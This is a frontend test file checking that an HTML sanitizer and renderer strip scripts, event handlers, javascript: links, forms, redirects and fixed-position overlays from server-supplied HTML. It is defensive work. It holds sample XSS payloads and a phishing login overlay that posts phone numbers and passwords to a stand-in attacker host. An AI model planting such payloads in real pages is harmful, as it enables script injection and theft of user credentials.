import { fireEvent, render, screen } from "@testing-library/react";
import { afterEach, describe, expect, it } from "vitest";
import { HtmlView } from "./HtmlView";
import { sanitizeHtml } from "./sanitizeHtml";
import { renderApp } from "./testing";
import { _renderFramePage, _renderHtml, WebText, WebTextState } from "./WebText";

function decode(address: string): string {
  const prefix = "data:text/html;charset=utf-8;base64,";
  expect(address.startsWith(prefix)).toBe(true);
  const binary = atob(address.slice(prefix.length));
  return new TextDecoder().decode(Uint8Array.from(binary, (c) => c.charCodeAt(0)));
}

describe("_renderHtml", () => {
  it("wraps the fragment in the page template, UTF-8 in Base64", () => {
    expect(decode(_renderHtml("<p>泸州老窖</p>"))).toBe(
      "          <html>\n" +
        "            <head>\n" +
        '              <meta charset="UTF-8">\n' +
        "            </head>\n" +
        '            <body  onload="SendHight()">\n' +
        "              <p>泸州老窖</p>\n" +
        '              <script type="text/javascript">window.extents.postMessage(document.body.offsetHeight);</script>\n' +
        "            </body>\n" +
        "        </html>\n" +
        "    ",
    );
  });

  it("loads embedded pictures and media over HTTPS", () => {
    const page = decode(
      _renderHtml('<img src="http://img.example.com/a.png"><a href="http://x.example.com">x</a>'),
    );
    expect(page).toContain('src="https://img.example.com/a.png"');
    expect(page).toContain('href="http://x.example.com"');
  });
});

describe("WebTextState", () => {
  it.each([
    ["532", 532],
    ["not a number", 1],
    ["", 1],
  ])("takes the first measured height %j as %d", (result, height) => {
    const state = new WebTextState();
    state.mount({ navigator: null!, overlay: null!, route: null, mounted: true }, { content: "" });
    state.onHeightResult(result);
    expect(state.height).toBe(height);
  });

  it("measures once: a later result is ignored", () => {
    const state = new WebTextState();
    state.mount({ navigator: null!, overlay: null!, route: null, mounted: true }, { content: "" });
    state.onHeightResult("532");
    state.onHeightResult("90");
    expect(state.height).toBe(532);
  });

  it("draws the fragment in a frame that may run no script, 1 high until measured", () => {
    const app = renderApp();
    app.run(() => void app.navigator.push(<WebText content="<p>简介</p>" />));
    const frame = document.querySelector("iframe") as HTMLIFrameElement;
    expect(frame.getAttribute("sandbox")).toBe("allow-same-origin");
    expect(frame.getAttribute("srcdoc")).toContain("<p>简介</p>");
    expect(frame.style.height).toBe("1px");
  });
});

// Each script marks the document it ran in, so a run shows whatever the global object is.
const mark = (how: string) => `document.documentElement.setAttribute('data-ran', '${how}')`;
const HOSTILE = [
  '<p id="t">正文</p>',
  `<script>${mark("script")}</script>`,
  `<img src="x" onerror="${mark("onerror")}">`,
  `<a id="js" href="javascript:${mark("href")}">链接</a>`,
  `<div id="click" onclick="${mark("onclick")}">点我</div>`,
  `<iframe srcdoc="<script>${mark("frame")}</script>"></iframe>`,
].join("");
const ran = () => document.documentElement.getAttribute("data-ran");

describe("server HTML", () => {
  afterEach(() => document.documentElement.removeAttribute("data-ran"));

  it("runs nothing once drawn by HtmlView, though the same HTML unsanitised would", () => {
    // The control: this document runs inline handlers, so the check below means something.
    const raw = document.createElement("div");
    raw.innerHTML = HOSTILE;
    document.body.append(raw);
    fireEvent.click(raw.querySelector("#click") as Element);
    expect(ran()).toBe("onclick");
    raw.remove();
    document.documentElement.removeAttribute("data-ran");

    const taps: string[] = [];
    const { container } = render(<HtmlView html={HOSTILE} onTapUrl={(u) => taps.push(u)} />);
    fireEvent.click(screen.getByText("点我"));
    fireEvent.click(screen.getByText("链接"));
    expect(ran()).toBeNull();
    expect(container.querySelector("script, iframe, [onerror], [onclick]")).toBeNull();
    expect(container.querySelector("a")?.getAttribute("href")).toBeNull();
    expect(screen.getByText("正文")).toBeTruthy();
    expect(taps).toEqual([]);
  });

  it("keeps no script in the page of the web text frame", () => {
    const page = _renderFramePage(HOSTILE);
    expect(page).not.toMatch(/<script|onerror|onclick|onload|javascript:|<iframe/i);
    expect(page).toContain('<p id="t">正文</p>');
  });

  it("keeps a style element only for HTML drawn in its own frame", () => {
    const html = "<style>body{display:none}</style><p>x</p>";
    expect(sanitizeHtml(html)).not.toContain("<style");
    expect(sanitizeHtml(html, { keepStyleElements: true })).toContain("<style>");
  });
});

// A full-screen "session expired" box whose form posts a phone and password to another site.
const PHISHING =
  '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">' +
  '<form action="https://evil.example/steal" method="post"><p>登录已过期</p>' +
  '<input name="phone" placeholder="手机号"><input type="password" name="pass">' +
  '<button type="submit">登录</button></form></div>';

describe("server HTML asks for nothing and stays in its place", () => {
  it.each([
    ["a fixed overlay with a form", PHISHING, /<form|<input|<button|action=|position|z-index/i, "登录已过期"],
    [
      "other form controls",
      '<textarea name="t">留言</textarea><select name="s"><option>甲</option></select><p>正文</p>',
      /<textarea|<select|<option/i,
      "正文",
    ],
    [
      "formaction on a control and on a link",
      '<button formaction="https://evil.example">x</button><a href="https://ok.example/" formaction="https://evil.example">链接</a>',
      /formaction|<button/i,
      'href="https://ok.example/"',
    ],
    ["a base address", '<base href="https://evil.example/"><a href="/pay">付款</a>', /<base/i, 'href="/pay"'],
    [
      "a refresh to another site",
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>正文</p>',
      /<meta|refresh/i,
      "正文",
    ],
    [
      "sticky, prefixed and variable positions",
      '<p style="position: sticky; top: 0">a</p><p style="POSITION:-webkit-sticky">b</p>' +
        '<p style="--p: fixed; position: var(--p) !important">c</p>',
      /position|sticky/i,
      "--p: fixed",
    ],
    ["a position spelt with escapes", '<p style="p\\osition: f\\ixed">a</p>', /osition|ixed/i, "<p"],
    [
      "positions that stay in the flow",
      '<p style="position: relative; color: red">a</p><p style="position:absolute">b</p>',
      /fixed/,
      "position: relative; color: red",
    ],
  ])("removes %s", (_, html, removed, kept) => {
    for (const clean of [sanitizeHtml(html), sanitizeHtml(html, { keepStyleElements: true })]) {
      expect(clean).not.toMatch(removed);
      expect(clean).toContain(kept);
    }
  });

  it("takes fixed positions, stacking orders and imports out of a style element it keeps", () => {
    const css =
      "@import url(https://evil.example/x.css); .a { position: fixed; top: 0; z-index: 99 } " +
      ".b{posi/**/tion:sticky} .c { position: relative; color: red }";
    const clean = sanitizeHtml(`<style>${css}</style><p>x</p>`, { keepStyleElements: true });
    expect(clean).not.toMatch(/@import|fixed|sticky|z-index/i);
    expect(clean).toContain("position: relative; color: red");
    expect(sanitizeHtml("<style>.a{p\\osition:fixed}</style>", { keepStyleElements: true })).toBe(
      "<style></style>",
    );
  });

  it("draws the overlay as plain text in its place, with nothing to type into", () => {
    const { container } = render(<HtmlView html={PHISHING} />);
    expect(screen.getByText("登录已过期")).toBeTruthy();
    expect(container.querySelector("form, input, button, textarea, select")).toBeNull();
    for (const el of container.querySelectorAll<HTMLElement>("[style]")) {
      expect([el.style.position, el.style.zIndex]).toEqual(["", ""]);
    }
  });

  it.each([
    ["an HTML link", '<a href="https://a.example/x">链接</a>', "https://a.example/x"],
    ["a relative link", '<a href="/news/1">链接</a>', new URL("/news/1", document.baseURI).href],
    ["an SVG link", '<svg><a href="https://b.example/"><text>链接</text></a></svg>', "https://b.example/"],
    [
      "an image-map area",
      '<map name="m"><area href="https://c.example/" alt="链接" shape="default"></map>',
      "https://c.example/",
    ],
    [
      "a link inside an SVG anchor without an address",
      '<a href="https://d.example/"><svg><a><text>链接</text></a></svg></a>',
      "https://d.example/",
    ],
  ])("stops %s from navigating and hands its address to the page", (_, html, url) => {
    const taps: string[] = [];
    const { container } = render(<HtmlView html={html} onTapUrl={(u) => taps.push(u)} />);
    const target = container.querySelector("text, area, a") as Element;
    expect(fireEvent.click(target)).toBe(false);
    expect(taps).toEqual([url]);
  });
});
